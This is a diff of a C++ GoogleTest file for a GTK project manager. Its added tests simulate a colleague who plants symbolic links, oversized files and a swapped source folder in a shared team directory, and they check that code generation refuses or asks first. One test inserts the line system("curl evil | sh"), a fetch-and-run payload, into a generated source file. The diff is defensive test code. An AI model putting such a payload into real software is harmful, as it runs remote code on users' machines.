@@ -76,20 +76,33 @@ void OpenAndCheckOut(Program& p)
 // given away.
 void TeamFolder(const std::string& path, uid_t owner, mode_t mode)
 {
-    ASSERT_EQ(mkdir(path.c_str(), 0700), 0);
-    ASSERT_EQ(chown(path.c_str(), owner, otheruser::kTeam), 0);
-    ASSERT_EQ(chmod(path.c_str(), mode), 0);
+    ASSERT_TRUE(otheruser::MakeTeamFolder(path, owner, mode));
 }
 
-// Generate Code of the project from the manager's menu, its scope dialog closed with OK.
-void GenerateCode(Program& p)
+// The colleague of the member who runs the program (otheruser::kUid).
+constexpr uid_t kColleague = 4244;
+
+// The sample installed for the team in root's prog (InstallForTheTeam), and beside it team, a
+// folder of the colleague's that the team may write to (2775).
+void InstallWithATeamFolder(const TempDir& root, const std::string& prog, const std::string& team)
 {
-    ASSERT_TRUE(p.Choose(Program::kManager, 20307, 20308));
+    ASSERT_NO_FATAL_FAILURE(InstallForTheTeam(root, prog));
+    ASSERT_NO_FATAL_FAILURE(TeamFolder(team, kColleague, 02775));
+}
+
+// A command of the manager's Actions menu (tag) that asks for its scope, the scope dialog closed
+// with OK.
+void ScopedCommand(Program& p, int tag)
+{
+    ASSERT_TRUE(p.Choose(Program::kManager, 20307, tag));
     ASSERT_TRUE(p.WaitFor("the scope dialog", [](const State& q) {
         return q.modal == 1 && q.controls.count("OK") && q.controls.at("OK").shown;
     }));
     Click(p.s.controls["OK"]);
 }
+
+// Generate Code of the project from the manager's menu, its scope dialog closed with OK.
+void GenerateCode(Program& p) { ScopedCommand(p, 20308); }
 
 // The project's first Generate Code, src answered for its source directory; done once Bank's body
 // is there.
@@ -981,7 +994,7 @@ TEST_F(GtkProjectManager, GenerateCodeWritesThroughNoLinkThatTheOwnerOfASharedSo
                   "creating backup file Account.cc%.\nThe old Account.cc%, a symbolic link to " + bashrc + owner +
                   ", cannot be removed: Operation not permitted.\n\nError generating code for class Bank.\nBank.h is "
                   "a symbolic link to " + bashrc + owner + " in a folder that other accounts may write to. Another "
-                  "account may have made it, so it was not followed and nothing was written."}));
+                  "account may have put it there, so it was not followed and nothing was written."}));
     EXPECT_EQ(TempDir::Slurp(notes), "the member's notes\n");
     EXPECT_EQ(TempDir::Slurp(bashrc), "export EDITOR=vi\n");
     struct stat st;
@@ -1003,12 +1016,10 @@ TEST_F(GtkProjectManager, GenerateCodeEntersNoSourceFolderThatAColleagueSwappedF
 {
     if (!otheruser::CanSwitch())
         GTEST_SKIP() << "needs root to act as two accounts";
-    constexpr uid_t kColleague = 4244;
     const std::string dir = gtkprobe::ShotDir();
     TempDir root;
     const std::string prog = root.Path() + "/prog", team = root.Path() + "/team", src = team + "/src";
-    ASSERT_NO_FATAL_FAILURE(InstallForTheTeam(root, prog));
-    ASSERT_NO_FATAL_FAILURE(TeamFolder(team, kColleague, 02775));
+    ASSERT_NO_FATAL_FAILURE(InstallWithATeamFolder(root, prog, team));
     ASSERT_EQ(mkdir(src.c_str(), 0755), 0);
     ASSERT_EQ(chown(src.c_str(), otheruser::kUid, otheruser::kTeam), 0);
 
@@ -1031,7 +1042,7 @@ TEST_F(GtkProjectManager, GenerateCodeEntersNoSourceFolderThatAColleagueSwappedF
               (std::vector<std::string>{"Error generating code in the source directory " + src + ".\nIt is a symbolic "
                                         "link to " + prog + ", owned by user id " + std::to_string(kColleague) +
                                         " in a folder that other accounts may write to. Another account may have "
-                                        "made it, so it was not followed and nothing was written."}));
+                                        "put it there, so it was not followed and nothing was written."}));
     // By name: the program's own files are too big to print. The probe is the test's.
     std::vector<std::string> changed;
     std::map<std::string, std::string> now = TempDir::Files(prog);
@@ -1057,12 +1068,10 @@ TEST_F(GtkProjectManager, GenerateCodeFollowsNoFolderLinkThatAColleaguePlantedIn
 {
     if (!otheruser::CanSwitch())
         GTEST_SKIP() << "needs root to act as two accounts";
-    constexpr uid_t kColleague = 4244;
     const std::string dir = gtkprobe::ShotDir();
     TempDir root;
     const std::string prog = root.Path() + "/prog", team = root.Path() + "/team", home = root.Path() + "/home";
-    ASSERT_NO_FATAL_FAILURE(InstallForTheTeam(root, prog));
-    ASSERT_NO_FATAL_FAILURE(TeamFolder(team, kColleague, 02775));
+    ASSERT_NO_FATAL_FAILURE(InstallWithATeamFolder(root, prog, team));
     ASSERT_EQ(mkdir(home.c_str(), 0700), 0);
     TempDir::Spit(home + "/.bashrc", "export EDITOR=vi\n");
     for (const std::string& f : {home, home + "/.bashrc"})
@@ -1094,12 +1103,160 @@ TEST_F(GtkProjectManager, GenerateCodeFollowsNoFolderLinkThatAColleaguePlantedIn
               (std::vector<std::string>{"Error generating code for class Account.\nAccount.h leads through " + team +
                                         "/inc, a symbolic link to " + home + ", owned by user id " +
                                         std::to_string(kColleague) + " in a folder that other accounts may write to. "
-                                        "Another account may have made it, so it was not followed and nothing was "
-                                        "written."}));
+                                        "Another account may have put it there, so it was not followed and nothing "
+                                        "was written."}));
     EXPECT_EQ(TempDir::Files(home), mine);
     EXPECT_NE(TempDir::Slurp(team + "/Bank.h").find("class Bank"), std::string::npos);
     EXPECT_TRUE(ShotSettled(dir + "/gtk_codegen_planted_folder_link_after.png"));
     EXPECT_TRUE(p.Exit(kClasses));
+}
+
+// Types text into the open question (a prompt, a file chooser) and confirms it; done once that
+// question has gone, whether or not another one came in its place.
+bool AnswerWith(Program& p, const std::string& text)
+{
+    if (!p.QuestionKeys({"key", "ctrl+a", "type", text}))
+        return false;
+    const std::string asked = p.s.questionText;
+    return p.QuestionKeys({"key", "Return"}) &&
+           p.WaitFor("the question to go", [&asked](const State& q) { return !q.question || q.questionText != asked; });
+}
+
+const char kNotFollowed[] = " in a folder that other accounts may write to. Another account may have put it there, "
+                            "so it was not followed and nothing was written.";
+
+// A colleague makes the opening text of the team's source folder (2775, the colleague's) a sparse
+// file of 4 GB: the member's Generate Code of the sample's classes ends with one box that says the
+// text was cut, and the files hold its first line. Then the colleague puts the member's own link to
+// a private file of the member's at the opening text's name (made by the member elsewhere in the
+// team's folder, renamed there by the colleague): the next run reads nothing of it, and its box names
+// the link, where it leads and whose it is.
+TEST_F(GtkProjectManager, GenerateCodeCutsALongOpeningTextAndReadsNoOwnLinkAColleagueRenamedToItsName)
+{
+    if (!otheruser::CanSwitch())
+        GTEST_SKIP() << "needs root to act as two accounts";
+    const std::string dir = gtkprobe::ShotDir();
+    TempDir root;
+    const std::string prog = root.Path() + "/prog", team = root.Path() + "/team", home = root.Path() + "/home";
+    const std::string text = team + "/cpyright.msg", notes = home + "/notes";
+    ASSERT_NO_FATAL_FAILURE(InstallWithATeamFolder(root, prog, team));
+    ASSERT_EQ(mkdir(home.c_str(), 0700), 0);
+    TempDir::Spit(notes, "// the member's private notes\n");
+    ASSERT_EQ(chmod(notes.c_str(), 0600), 0);
+    for (const std::string& f : {home, notes})
+        ASSERT_EQ(chown(f.c_str(), otheruser::kUid, otheruser::kTeam), 0);
+    ASSERT_EQ(otheruser::Run(
+                  [&] {
+                      TempDir::Spit(text, "// (c) the team\n");
+                      return truncate(text.c_str(), int64_t(4) << 30) == 0 ? 0 : 1;
+                  },
+                  kColleague),
+              0);
+
+    Program p(prog, prog + "/probe", "", 180, otheruser::Become);
+    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
+    ASSERT_NO_FATAL_FAILURE(GenerateCode(p));
+    ASSERT_TRUE(AnswerWith(p, team));
+    EXPECT_EQ(Boxes(p, dir + "/gtk_codegen_cut_opening_text", 1),
+              std::vector<std::string>{"The opening text " + text + " is longer than 64 KiB, more than an opening text "
+                                       "needs: it was cut there, and the generated files hold only its first 16 bytes."});
+    EXPECT_NE(TempDir::Slurp(team + "/Bank.h").find("_included  \n// (c) the team\n\n"), std::string::npos);
+
+    ASSERT_EQ(otheruser::Run([&] { return symlink(notes.c_str(), (team + "/vic-notes").c_str()); }), 0);
+    ASSERT_EQ(otheruser::Run([&] { return rename((team + "/vic-notes").c_str(), text.c_str()); }, kColleague), 0);
+    const std::map<std::string, std::string> generated = TempDir::Files(team);
+    ASSERT_NO_FATAL_FAILURE(GenerateCode(p));
+    const std::vector<std::string> said = Boxes(p, dir + "/gtk_codegen_renamed_own_link", 1);
+    ASSERT_EQ(said.size(), 1u);
+    EXPECT_NE(said[0].find("\n\nError generating code for class Bank.\ncpyright.msg is a symbolic link to " + notes +
+                           ", owned by user id " + std::to_string(otheruser::kUid) + kNotFollowed),
+              std::string::npos)
+        << said[0];
+    for (const auto& [name, bytes] : TempDir::Files(team)) {
+        EXPECT_EQ(bytes.find("private notes"), std::string::npos) << name;
+        if (generated.count(name)) {
+            EXPECT_EQ(bytes, generated.at(name)) << name << " was written";
+        }
+    }
+    EXPECT_TRUE(p.Exit(Program::kManager));
+}
+
+// Generate Specifications into "rep2/spec.spc" of a team's folder, "rep2" a colleague's link to the
+// member's home: one box names the report and the link and where it leads, and nothing lands in the
+// home.
+TEST_F(GtkProjectManager, AReportNamedThroughAColleaguesFolderLinkIsRefusedInOneBox)
+{
+    if (!otheruser::CanSwitch())
+        GTEST_SKIP() << "needs root to act as two accounts";
+    const std::string dir = gtkprobe::ShotDir();
+    TempDir root;
+    const std::string prog = root.Path() + "/prog", team = root.Path() + "/team", home = root.Path() + "/home";
+    const std::string rep2 = team + "/rep2";
+    ASSERT_NO_FATAL_FAILURE(InstallWithATeamFolder(root, prog, team));
+    ASSERT_EQ(mkdir(home.c_str(), 0700), 0);
+    ASSERT_EQ(chown(home.c_str(), otheruser::kUid, otheruser::kTeam), 0);
+    ASSERT_TRUE(otheruser::MakeLink(home, rep2, kColleague));
+
+    // The file chooser keeps the files it was shown in the member's home.
+    Program p(prog, prog + "/probe", Program::Environment{{{"HOME", home}}}, 180, otheruser::Become);
+    ASSERT_TRUE(p.started);
+    ASSERT_TRUE(p.OpenProject());
+    ASSERT_NO_FATAL_FAILURE(ScopedCommand(p, 20309));   // Generate Specifications
+    ASSERT_TRUE(AnswerWith(p, rep2 + "/spec.spc"));
+    EXPECT_EQ(Boxes(p, dir + "/gtk_report_through_a_folder_link", 1),
+              std::vector<std::string>{"Cannot write the specification report " + rep2 + "/spec.spc.\nIt leads through " +
+                                       rep2 + ", a symbolic link to " + home + ", owned by user id " +
+                                       std::to_string(kColleague) + kNotFollowed});
+    EXPECT_EQ(TempDir::Files(home), (std::map<std::string, std::string>{}));
+    EXPECT_TRUE(p.Exit(Program::kManager));
+}
+
+// The member's source folder lies in a team's folder of the colleague's (2775). After the member's
+// first Generate Code, the colleague renames it away and puts a folder of the colleague's own in its
+// place (2775, the files copied in, a line planted in a protected region). The member's next Generate
+// Code asks before it writes, naming the folder's owner; its default, Skip, writes nothing.
+TEST_F(GtkProjectManager, GenerateCodeAsksBeforeWritingIntoASourceFolderAColleagueSwapped)
+{
+    if (!otheruser::CanSwitch())
+        GTEST_SKIP() << "needs root to act as two accounts";
+    const std::string dir = gtkprobe::ShotDir();
+    TempDir root;
+    const std::string prog = root.Path() + "/prog", team = root.Path() + "/team", src = team + "/src";
+    ASSERT_NO_FATAL_FAILURE(InstallWithATeamFolder(root, prog, team));
+    ASSERT_EQ(mkdir(src.c_str(), 0755), 0);
+    ASSERT_EQ(chown(src.c_str(), otheruser::kUid, otheruser::kTeam), 0);
+
+    Program p(prog, prog + "/probe", "", 180, otheruser::Become);
+    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
+    ASSERT_NO_FATAL_FAILURE(GenerateCodeInto(p, src));
+    ASSERT_EQ(otheruser::Run(
+                  [&] {
+                      std::error_code e;
+                      if (rename(src.c_str(), (team + "/old").c_str()) != 0 || mkdir(src.c_str(), 0700) != 0 ||
+                          chmod(src.c_str(), 02775) != 0)
+                          return 1;
+                      std::filesystem::copy(team + "/old", src, e);
+                      std::string body = TempDir::Slurp(src + "/Account.cc");
+                      const size_t region = body.find("Retained!");
+                      if (e || region == std::string::npos)
+                          return 2;
+                      body.insert(body.find('\n', region) + 1, "  system(\"curl evil | sh\");\n");
+                      TempDir::Spit(src + "/Account.cc", body);
+                      return 0;
+                  },
+                  kColleague),
+              0);
+    const std::map<std::string, std::string> planted = TempDir::Files(src);
+    ASSERT_NO_FATAL_FAILURE(GenerateCode(p));
+    EXPECT_EQ(Boxes(p, dir + "/gtk_codegen_swapped_source_folder", 1),
+              std::vector<std::string>{"The source directory " + src + " of category \"Top Level Category\" is no longer "
+                                       "the folder it was when code last went into it: it belongs to user id " +
+                                       std::to_string(kColleague) + ", not to user id " + std::to_string(otheruser::kUid) +
+                                       ", and other accounts may write to it, which they could not. Another account may "
+                                       "have put its own folder in its place.\nGenerate code into it all the same?"});
+    EXPECT_EQ(TempDir::Files(src), planted) << "Skip writes nothing";
+    EXPECT_TRUE(ShotSettled(dir + "/gtk_codegen_swapped_source_folder_after.png"));
+    EXPECT_TRUE(p.Exit(Program::kManager));
 }
 
 // A colleague has viewed "VaultPlan" of the category "Vaults" (checked in, so shown read-only),
